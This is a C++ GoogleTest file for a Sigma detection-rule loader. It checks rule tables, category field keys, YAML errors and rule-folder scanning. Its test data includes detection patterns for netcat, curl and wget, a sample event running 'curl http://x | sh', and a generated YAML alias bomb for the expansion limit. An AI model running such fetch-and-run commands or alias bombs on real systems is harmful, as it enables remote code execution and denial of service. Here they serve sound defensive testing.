/*
 * Checks how a Sigma rule document is loaded. The detection section becomes parallel tables of
 * selections, per-entry conditions, item indexes and block conditions, and each category accepts
 * only its own field keys. Bad documents fail with the YAML library's errors, and descriptive keys
 * that are not text read as empty. Copies keep their own document. SigmaRuleset tests build real
 * folders with TempDir and check three things: which entries load, which are reported on stderr,
 * and which failures stop the load with the file named. The last test loads each rule of a public
 * Linux rule set kept under the test data and runs it against one event of each kind.
 */
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <set>
#include <sstream>
#include <stdexcept>

#include <gtest/gtest.h>
#include <yaml-cpp/yaml.h>

#include "qnova/sigma/Sigma.h"
#include "qnova/sigma/SigmaRuleset.h"
#include "tests/qnova/sigma/SigmaTestEvents.h"
#include "tests/support/StderrCapture.h"
#include "tests/support/TempDir.h"
#include "tests/support/TestEnvironment.h"

namespace {

using qnova_sigma::Condition;
using qnova_sigma::SelectionType;
using qnova_sigma::Sigma;
using qnova_sigma::SigmaRuleset;
using namespace qnova_sigma_test;

// The tables of a rule in one line: per block "[block key type condition@item ...]".
std::string tables(const Sigma& rule) {
    // Walks the three per-entry tables together, indexed by block b and entry e, so a mismatch in
    // their shapes shows up as a wrong string or a failed access; blockConditions holds one value
    // per block.
    std::ostringstream out;
    for (std::size_t b = 0; b < rule.selections().size(); ++b) {
        out << "[";
        for (std::size_t e = 0; e < rule.selections()[b].size(); ++e) {
            // The tuple is block name, field key and selection type; the type is printed as its
            // integer value.
            const auto& [block, key, type] = rule.selections()[b][e];
            out << (e > 0 ? " " : "") << block << " " << key << " " << static_cast<int>(type) << " "
                << (rule.selectionConditions()[b][e] == Condition::AND ? "AND" : "OR") << "@"
                << rule.selectionItems()[b][e];
        }
        out << "]" << (rule.blockConditions()[b] == Condition::AND ? "AND" : "OR");
    }
    return out.str();
}

TEST(SigmaRuleLoadTest, DetectionShapesGiveOneTableRowPerBlockAndEntry) {
    struct Case {
        const char* name;
        const char* detection;
        const char* tables;
    };
    // Types seen here: ParentImage|endswith 0, Image|endswith 1, CommandLine|contains 2,
    // CommandLine|contains|all 3. A map block gives every key item 0 and AND. In a sequence block
    // only the first entry is AND and each later one OR, even inside one item, and the number
    // after @ is the list item it came from. The condition key never makes a block.
    const Case cases[] = {
        {"selection map and filter list; condition is no block",
         "    selection:\n"
         "        Image|endswith: '/curl'\n"
         "        CommandLine|contains: ' -k'\n"
         "    filter:\n"
         "        - ParentImage|endswith: '/cron'\n"
         "        - Image|contains: '/opt/'\n"
         "    condition: selection and not filter\n",
         "[selection Image|endswith 1 AND@0 selection CommandLine|contains 2 AND@0]AND"
         "[filter ParentImage|endswith 0 AND@0 filter Image|contains 1 OR@1]AND"},
        {"list of two items with two keys each",
         "    selection:\n"
         "        - Image|endswith: '/a'\n"
         "          CommandLine|contains: 'x'\n"
         "        - Image|endswith: '/b'\n"
         "          CommandLine|contains|all: ['y', 'z']\n",
         "[selection Image|endswith 1 AND@0 selection CommandLine|contains 2 OR@0 "
         "selection Image|endswith 1 OR@1 selection CommandLine|contains|all 3 OR@1]AND"},
        {"plain texts, a keyword list and a time frame are blocks without entries",
         "    keywords:\n"
         "        - 'wget'\n"
         "        - 'curl'\n"
         "    plain: 'text'\n"
         "    timeframe: 5m\n"
         "    condition: keywords\n",
         "[]AND[]AND[]AND"},
        {"a list mixing a plain text and a map",
         "    selection:\n"
         "        - 'wget'\n"
         "        - Image|endswith: '/wget'\n",
         "[selection Image|endswith 1 AND@1]AND"},
        {"only condition", "    condition: selection\n", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Each shape loads under process_creation; the category comes from logsource, not from the
        // detection section.
        const Sigma loaded = rule("process_creation", c.detection);
        EXPECT_EQ(Sigma::PROCESS_CREATION, loaded.category());
        EXPECT_EQ(c.tables, tables(loaded));
    }

    // A rule with no detection section still reads its category and simply has no tables.
    const Sigma withoutDetection(YAML::Load("title: t\nlogsource:\n    category: network_connection\n"));
    EXPECT_EQ(Sigma::NETWORK_CONNECTION, withoutDetection.category());
    EXPECT_TRUE(withoutDetection.selections().empty());
    EXPECT_TRUE(withoutDetection.blockConditions().empty());
}

TEST(SigmaRuleLoadTest, FieldKeysMapByCategoryExactlyOrFailTheLoad) {
    struct Case {
        const char* category;
        const char* key;
        int type;  // -1: the load fails with "Invalid selection type"
    };
    // Key matching is exact and case-sensitive, so image|endswith and destinationPort fail. In
    // process_creation, Image with endswith or contains and OriginalFileName share type 1. In
    // network_connection every image key becomes type 4. A key of the other category, or a bare
    // CommandLine without a modifier, fails.
    const Case cases[] = {
        {"process_creation", "ParentImage|endswith", 0},
        {"process_creation", "Image|endswith", 1},
        {"process_creation", "Image|contains", 1},
        {"process_creation", "OriginalFileName", 1},
        {"process_creation", "CommandLine|contains", 2},
        {"process_creation", "CommandLine|contains|all", 3},
        {"process_creation", "DestinationPort", -1},
        {"process_creation", "Initiated", -1},
        {"process_creation", "image|endswith", -1},
        {"process_creation", "Image|startswith", -1},
        {"process_creation", "CommandLine", -1},
        {"network_connection", "Image|endswith", 4},
        {"network_connection", "Image|contains", 4},
        {"network_connection", "OriginalFileName", 4},
        {"network_connection", "DestinationPort", 5},
        {"network_connection", "SourcePort", 6},
        {"network_connection", "Initiated", 7},
        {"network_connection", "CommandLine|contains", -1},
        {"network_connection", "ParentImage|endswith", -1},
        {"network_connection", "destinationPort", -1},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.category) + " " + c.key);
        // The value '1' is irrelevant here: only the key decides the type or the failure.
        const std::string detection = std::string("    selection:\n        ") + c.key + ": '1'\n";
        // The same key in a sequence block goes through the same mapping.
        const std::string listed = std::string("    selection:\n        - ") + c.key + ": '1'\n";
        for (const std::string& shape : {detection, listed}) {
            if (c.type < 0) {
                try {
                    rule(c.category, shape);
                    ADD_FAILURE() << "loaded";
                } catch (const std::runtime_error& e) {
                    EXPECT_STREQ("Invalid selection type", e.what());
                }
            } else {
                const Sigma loaded = rule(c.category, shape);
                ASSERT_EQ(1u, loaded.selections().at(0).size());
                // Element 2 of the entry tuple is the selection type.
                EXPECT_EQ(c.type, static_cast<int>(std::get<2>(loaded.selections()[0][0])));
            }
        }
    }
}

TEST(SigmaRuleLoadTest, RuleOfAnotherCategoryLoadsAnyKeysAndNeverMatches) {
    // Category names are compared exactly, so Process_Creation counts as another category just as
    // file_event does.
    for (const char* category : {"file_event", "Process_Creation", "network"}) {
        SCOPED_TRACE(category);
        // A rule of another category skips its detection section entirely, so keys with no mapping
        // and even a nested list load without error, the tables stay empty, and applyRule is false
        // for both supported event kinds.
        const Sigma other = rule(category,
                                 "    selection:\n"
                                 "        TargetFilename|startswith: '/etc/'\n"
                                 "    other:\n"
                                 "        - [nested, list]\n"
                                 "    condition: selection\n");
        EXPECT_EQ(Sigma::OTHER_CATEGORY, other.category());
        EXPECT_TRUE(other.selections().empty());
        EXPECT_TRUE(other.selectionConditions().empty());
        EXPECT_TRUE(other.blockConditions().empty());
        EXPECT_FALSE(other.applyRule(processEvent("/etc/x")));
        EXPECT_FALSE(other.applyRule(networkEvent(443)));
        // emitRule still reports the category text exactly as written.
        EXPECT_EQ(category, other.emitRule().category);
    }
}

TEST(SigmaRuleLoadTest, UnreadableDocumentsFailWithTheYamlError) {
    struct Case {
        const char* name;
        const char* document;
    };
    // Each case throws a YAML::Exception rather than the "Invalid selection type" error: a missing
    // logsource, a logsource or category of the wrong node kind, a detection that is a list, or a
    // list item that is itself a list under a supported category.
    const Case cases[] = {
        {"empty document", ""},
        {"no logsource", "title: t\ndetection:\n    selection:\n        Image|endswith: x\n"},
        {"logsource is text", "logsource: process_creation\n"},
        {"category is a map", "logsource:\n    category:\n        a: b\n"},
        {"detection is a list", "logsource:\n    category: process_creation\ndetection:\n    - Image|endswith: x\n"},
        {"list item is a list",
         "logsource:\n    category: network_connection\ndetection:\n    selection:\n        - [a, b]\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Braces build a temporary Sigma from the parsed node; the throw comes from reading it.
        EXPECT_THROW(Sigma{YAML::Load(c.document)}, YAML::Exception);
    }
}

TEST(SigmaRuleLoadTest, DescriptiveKeysThatAreNotTextReadAsEmpty) {
    struct Case {
        const char* name;
        const char* header;
        qnova_sigma::Rule expected;
    };
    // Rule's fields run author, category, id, title, level. Null, list and map values become empty
    // strings; a number scalar reads as its text, so title 42 gives "42".
    const Case cases[] = {
        {"all present", "title: T\nid: I\nauthor: A\nlevel: high\n", {"A", "process_creation", "I", "T", "high"}},
        {"all missing", "", {"", "process_creation", "", "", ""}},
        {"null, list, map and number", "title:\nid: ~\nauthor: [a, b]\nlevel: {x: 1}\n",
         {"", "process_creation", "", "", ""}},
        {"number reads as its text", "title: 42\nid: I\nauthor: A\nlevel: low\n",
         {"A", "process_creation", "I", "42", "low"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const Sigma loaded(YAML::Load(
            ruleText("process_creation", "    selection:\n        Image|endswith: '/x'\n", c.header)));
        EXPECT_EQ(c.expected, loaded.emitRule());
    }
}

TEST(SigmaRuleLoadTest, CopiesAssignmentAndSortingKeepEachRulesOwnDocument) {
    const auto numbered = [](int n) {
        return Sigma(YAML::Load(ruleText("process_creation",
                                         "    selection:\n        Image|endswith: '/tool" + std::to_string(n) + "'\n",
                                         "id: rule-" + std::to_string(n) + "\n")));
    };
    const Sigma one = numbered(1);
    Sigma copy = one;
    // Assigning over the copy must leave `one` intact, which shows each Sigma owns its document
    // after copying.
    copy = numbered(2);  // must not rewrite the document that `one` reads
    EXPECT_EQ("rule-1", one.emitRule().id);
    EXPECT_EQ("rule-2", copy.emitRule().id);

    std::vector<Sigma> rules{numbered(3), numbered(1), numbered(2)};
    // This copy is taken before sorting; it must keep the original order and ids after the sort
    // has moved the rules in `rules`.
    const std::vector<Sigma> before = rules;
    std::sort(rules.begin(), rules.end(),
              [](const Sigma& a, const Sigma& b) { return a.emitRule().id < b.emitRule().id; });
    for (int n = 1; n <= 3; ++n) {
        SCOPED_TRACE(n);
        EXPECT_EQ("rule-" + std::to_string(n), rules[n - 1].emitRule().id);
        // Each moved rule must still match its own tool path, so the compiled detection travels
        // together with the id.
        EXPECT_TRUE(rules[n - 1].applyRule(processEvent("/usr/bin/tool" + std::to_string(n))));
    }
    EXPECT_EQ("rule-3", before[0].emitRule().id);
    EXPECT_EQ("rule-1", before[1].emitRule().id);
    EXPECT_EQ("rule-2", before[2].emitRule().id);
}

TEST(SigmaRuleLoadTest, FolderScanLoadsEveryRegularFileAndNothingElse) {
    qnova_test::TempDir dir;
    // An empty folder yields no rules and no error.
    EXPECT_TRUE(SigmaRuleset(dir.path().string()).getSigmaRules().empty());

    const auto ruleWithId = [](const std::string& id) {
        return ruleText("process_creation", "    selection:\n        Image|endswith: '/x'\n", "id: " + id + "\n");
    };
    // Extension and a leading dot don't matter: a.yml, notes.txt, .hidden and backup.yml~ all
    // load.
    dir.write("a.yml", ruleWithId("yml"));
    dir.write("notes.txt", ruleWithId("txt"));
    dir.write(".hidden", ruleWithId("hidden"));
    dir.write("backup.yml~", ruleWithId("backup"));
    std::filesystem::create_directory(dir.path() / "sub");
    // This file would throw if the scan went into subfolders, so a load that succeeds shows it
    // does not.
    dir.write("sub/broken.yml", "this: [is not: a rule");
    std::filesystem::create_directory_symlink(dir.path() / "sub", dir.path() / "linked-dir");
    // A link to a regular file loads as a second copy of a.yml, hence "yml" twice below.
    std::filesystem::create_symlink(dir.path() / "a.yml", dir.path() / "linked.yml");
    // Opening a FIFO for reading would block start-up until a writer came.
    ASSERT_EQ(0, ::mkfifo(dir.file("pipe").c_str(), 0600));
    std::filesystem::create_symlink(dir.path() / "removed.yml", dir.path() / "dangling.yml");

    testing::internal::CaptureStderr();
    std::multiset<std::string> ids;
    for (const Sigma& loaded : SigmaRuleset(dir.path().string()).getSigmaRules()) {
        ids.insert(loaded.emitRule().id);
    }
    const std::string reported = testing::internal::GetCapturedStderr();
    EXPECT_EQ((std::multiset<std::string>{"backup", "hidden", "txt", "yml", "yml"}), ids);

    // Every entry not loaded is named, each once; no loaded one is.
    struct Entry {
        const char* name;
        const char* reason;  // nullptr: loaded, never named
    };
    const Entry entries[] = {
        {"sub", "not a regular file"},       {"linked-dir", "not a regular file"},
        {"pipe", "not a regular file"},      {"dangling.yml", "a link that leads nowhere"},
        {"a.yml", nullptr},                  {"linked.yml", nullptr},
        {"notes.txt", nullptr},
    };
    for (const Entry& e : entries) {
        SCOPED_TRACE(e.name);
        const std::string path = dir.file(e.name);
        // Matching the path followed by a newline requires each report line to end with the
        // entry's path.
        const std::size_t named = reported.find(path + "\n");
        if (e.reason == nullptr) {
            EXPECT_EQ(std::string::npos, named) << reported;
            continue;
        }
        ASSERT_NE(std::string::npos, named) << reported;
        // When the path sits on the first line, rfind returns npos and adding 1 wraps it to 0, the
        // start of the text.
        const std::size_t lineStart = reported.rfind('\n', named) + 1;
        EXPECT_NE(std::string::npos, reported.substr(lineStart, named - lineStart).find(e.reason)) << reported;
        // A second search from just past the first hit shows the entry is named only once.
        EXPECT_EQ(std::string::npos, reported.find(path + "\n", named + 1)) << reported;
    }
}

TEST(SigmaRuleLoadTest, FolderScanFailuresStopTheLoadAndNameTheFile) {
    // A missing folder fails with the filesystem error of the directory scan, not with an empty
    // rule list.
    EXPECT_THROW(SigmaRuleset("/nonexistent/qnova-rules").getSigmaRules(), std::filesystem::filesystem_error);

    // Ten levels of lists of ten aliases: one rule standing for 10^10 values.
    std::string laughs = "l0: &l0 [lol, lol, lol, lol, lol, lol, lol, lol, lol, lol]\n";
    // Each level lN anchors a list of ten aliases to level N-1; using *l9 as a value would reach
    // 10^10 scalars if every alias were expanded.
    for (int level = 1; level < 10; ++level) {
        const std::string below = "*l" + std::to_string(level - 1);
        laughs += "l" + std::to_string(level) + ": &l" + std::to_string(level) + " [" + below;
        for (int i = 1; i < 10; ++i) {
            laughs += ", " + below;
        }
        laughs += "]\n";
    }
    laughs += "logsource:\n    category: process_creation\ndetection:\n    s:\n        CommandLine|contains: *l9\n";
    // Ten thousand nested flow lists, to reach the nesting guard.
    const std::string deep = "logsource:\n    category: process_creation\ndetection:\n    s: " +
                             std::string(10000, '[') + std::string(10000, ']') + "\n";

    struct Case {
        const char* name;
        std::string content;
        const char* error;  // nullptr: the YAML library's parser error
        bool namesFile;     // the message ends in ": " and the file's path
    };
    // The first two messages do not carry the path; the two guard messages end with it. Every case
    // must name the file on stderr, checked after the catch.
    const Case cases[] = {
        {"bad-key.yml", "logsource:\n    category: process_creation\ndetection:\n    s:\n        User: root\n",
         "Invalid selection type", false},
        {"bad-yaml.yml", "logsource: [unclosed\n", nullptr, false},
        {"laughs.yml", laughs, "Sigma rule file expands its aliases too many times over", true},
        {"deep.yml", deep, "Sigma rule file nests too deeply", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        qnova_test::TempDir dir;
        const std::string path = dir.write(c.name, c.content);
        qnova_test::StderrCapture capture;
        try {
            SigmaRuleset(dir.path().string()).getSigmaRules();
            ADD_FAILURE() << "loaded";
        } catch (const YAML::ParserException&) {
            EXPECT_EQ(nullptr, c.error);
        } catch (const std::runtime_error& e) {
            ASSERT_NE(nullptr, c.error);
            EXPECT_EQ(std::string(c.error) + (c.namesFile ? ": " + path : ""), e.what());
        }
        EXPECT_NE(std::string::npos, capture.release().find(path));
    }
}

// What a rule file may hold and still load: a few aliases, text that is not
// UTF-8 (said once, naming the file, since its patterns may never match).
TEST(SigmaRuleLoadTest, FolderScanLoadsRulesWithAliasesAndSaysWhichAreNotUtf8) {
    struct Case {
        const char* name;
        std::string content;
        const char* matches;  // the executable of an event the rule matches
        bool reported;
    };
    // The aliases case reuses one anchored list twice, which is within the expansion limit, and
    // still matches. In the not-utf8 case the pattern holds bytes that are not valid UTF-8. In the
    // utf8 case the same text is validly encoded; it loads silently and matches an event carrying
    // those same bytes.
    const Case cases[] = {
        {"aliases.yml",
         ruleText("process_creation",
                  "    selection:\n        Image|endswith: &tools ['/nc', '/ncat']\n"
                  "    filter:\n        - Image|contains: *tools\n        - ParentImage|endswith: *tools\n"),
         "/usr/bin/ncat", false},
        {"not-utf8.yml", ruleText("process_creation", "    s:\n        Image|endswith: '/caf\xe9'\n"), "/usr/bin/x",
         true},
        {"utf8.yml", ruleText("process_creation", "    s:\n        Image|endswith: '/caf\xc3\xa9'\n"),
         "/usr/bin/caf\xc3\xa9", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        qnova_test::TempDir dir;
        const std::string path = dir.write(c.name, c.content);
        testing::internal::CaptureStderr();
        const std::vector<Sigma> rules = SigmaRuleset(dir.path().string()).getSigmaRules();
        const std::string reported = testing::internal::GetCapturedStderr();
        ASSERT_EQ(1u, rules.size());
        if (!c.reported) {
            // For a rule that loads without a report, the rule must match and nothing may be
            // written to stderr.
            EXPECT_TRUE(rules[0].applyRule(processEvent(c.matches)));
            EXPECT_EQ("", reported);
            continue;
        }
        // An exact comparison shows that the warning appears once, ends with the path and is the
        // only output.
        EXPECT_EQ("Sigma rule file is not valid UTF-8; its bad bytes read as U+FFFD: " + path + "\n", reported);
    }
}

// Each public Linux rule on its own either loads or is refused for a field key
// outside the supported set; a loaded one can be tested against both kinds of
// event without an error.
TEST(SigmaRuleLoadTest, PublicLinuxRulesLoadOrAreRefusedForTheirKeys) {
    const std::filesystem::path root = std::filesystem::path(qnova_test::sourceDir()) / "tests/data/sigma-linux";
    // One process event with a parent, plus one network event whose two-step chain supplies an
    // image, so every supported key has a value to test.
    const dto::EventDto events[] = {
        processEvent("/usr/bin/bash", "/usr/sbin/sshd", {"bash", "-c", "curl http://x | sh"}),
        networkEvent(4444, 40000, {{1, "/usr/lib/systemd/systemd"}, {4242, "/usr/bin/bash"}}),
    };
    int files = 0;
    int loadable = 0;
    for (const char* category : {"process_creation", "network_connection"}) {
        for (const auto& entry : std::filesystem::directory_iterator(root / category)) {
            SCOPED_TRACE(entry.path().string());
            ++files;
            // Each file is parsed on its own, so a refused rule does not stop the files after it.
            try {
                const Sigma loaded(YAML::LoadFile(entry.path().string()));
                ++loadable;
                EXPECT_EQ(category, loaded.emitRule().category);
                EXPECT_FALSE(loaded.emitRule().id.empty());
                for (const dto::EventDto& event : events) {
                    EXPECT_NO_THROW(loaded.applyRule(event));
                }
            } catch (const std::runtime_error& e) {
                EXPECT_STREQ("Invalid selection type", e.what());
            }
        }
    }
    // These counts fix the data set: adding or removing rule files, or changing which keys are
    // supported, changes them.
    EXPECT_EQ(149, files);
    EXPECT_EQ(102, loadable);
}

}  // namespace
